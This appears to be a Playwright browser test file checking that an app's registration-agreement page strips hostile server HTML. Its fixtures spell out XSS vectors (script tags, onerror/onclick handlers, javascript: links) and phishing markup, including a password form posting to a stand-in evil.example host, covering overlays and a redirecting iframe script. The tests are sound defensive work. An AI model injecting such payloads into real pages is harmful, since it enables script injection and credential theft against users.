import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { demoServer, errorsOf, phonePage, sharedBrowser, shownPage, startedUp } from './browser'

const baseUrl = await demoServer()
const AGREEMENT = 'pages/login/register/registrationAgreement'
const HOSTILE =
  '<h2>协议</h2><p onclick="window.__hit=1">正文</p><img src="x" onerror="window.__hit=2">' +
  '<script>window.__hit=3</script><a href="javascript:window.__hit=4">链接</a>'
const PHISHING =
  '<p>条款</p>' +
  '<a class="inside" href="#/pages/my/my">站内</a> <a class="outside" href="https://evil.example/take">站外</a>' +
  '<form action="https://evil.example/steal" method="post"><input name="password" placeholder="密码"><button>提交</button></form>' +
  '<div class="cover" style="position: fixed; inset: 0; z-index: 99999; background: red; color: #fff">遮罩</div>' +
  '<div class="corner" style="position:absolute;top:0;left:0;width:100vw;height:60px;z-index:99999">角落</div>' +
  '<iframe src="https://evil.example/frame"></iframe><style>.page-host{display:none!important}</style>' +
  '<svg><a href="javascript:window.__hit=5"><text>图</text></a></svg>'

const browser = sharedBrowser()

async function showAgreement(page: Page, content: string) {
  await page.route('**/UserConsumers/getAgreement**', (route) =>
    route.fulfill({ contentType: 'application/json', body: JSON.stringify({ success: true, msg: '', data: { agreement_content: content } }) }),
  )
  await page.goto(`${baseUrl}/#/${AGREEMENT}?type=1`)
  await startedUp(page)
  return shownPage(page, AGREEMENT)
}

describe('server HTML in a real browser', () => {
  it('shows an agreement sent as markup without its scripts, handlers or script links', async () => {
    const page = await phonePage(browser())
    const agreement = await showAgreement(page, HOSTILE)
    await agreement.getByText('正文').waitFor()
    await agreement.getByText('正文').click()
    await agreement.getByText('链接').click()

    const html = await agreement.locator('.agreement-text').innerHTML()
    expect(html).toContain('<h2>协议</h2>')
    expect(html).not.toMatch(/onclick|onerror|<script|javascript:/i)
    expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined()
    expect(errorsOf(page)).toEqual([])
  })

  it('keeps forms, frames, styles and overlays out, and opens links outside without moving the app', async () => {
    const page = await phonePage(browser())
    await page.context().route('https://evil.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>evil</p>' }))
    const agreement = await showAgreement(page, PHISHING)
    await agreement.getByText('条款').waitFor()
    const box = agreement.locator('.agreement-text')
    const html = await box.innerHTML()
    expect(html).not.toMatch(/<form|<input|<button|<iframe|<style|<svg|javascript:/i)
    expect(await agreement.isVisible()).toBe(true)

    // nothing of the markup lies over the bar's back arrow or outside its box
    for (const cls of ['cover', 'corner']) {
      expect(await box.locator(`.${cls}`).evaluate((el) => getComputedStyle(el).position)).toBe('static')
    }
    const onTop = await page.evaluate(() => document.elementFromPoint(20, 20)?.closest('.agreement-text') !== null)
    expect(onTop).toBe(false)

    // an in-app address is no link at all; a web address opens a window of its own
    const before = page.url()
    await box.locator('a.inside').click()
    expect(page.url()).toBe(before)
    const popup = page.waitForEvent('popup')
    await box.locator('a.outside').click()
    expect((await popup).url()).toBe('https://evil.example/take')
    expect(page.url()).toBe(before)
    expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined()
    expect(errorsOf(page)).toEqual([])
  })

  it('frames an agreement given as an address in a sandbox', async () => {
    const page = await phonePage(browser())
    await page.context().route('https://docs.example/**', (route) =>
      route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<p>外部协议</p><script>top.location = "https://evil.example/"</script>' }),
    )
    const agreement = await showAgreement(page, 'https://docs.example/agreement.html')
    const frame = agreement.locator('iframe.agreement-view')
    await frame.waitFor({ state: 'attached' })
    expect(await frame.getAttribute('sandbox')).toBe('')
    await expect.poll(() => page.frames().find((f) => f.url().startsWith('https://docs.example/'))?.textContent('body')).toContain('外部协议')
    // its script could not take the app away
    await page.waitForTimeout(300)
    expect(page.url()).toContain(AGREEMENT)
  })
})
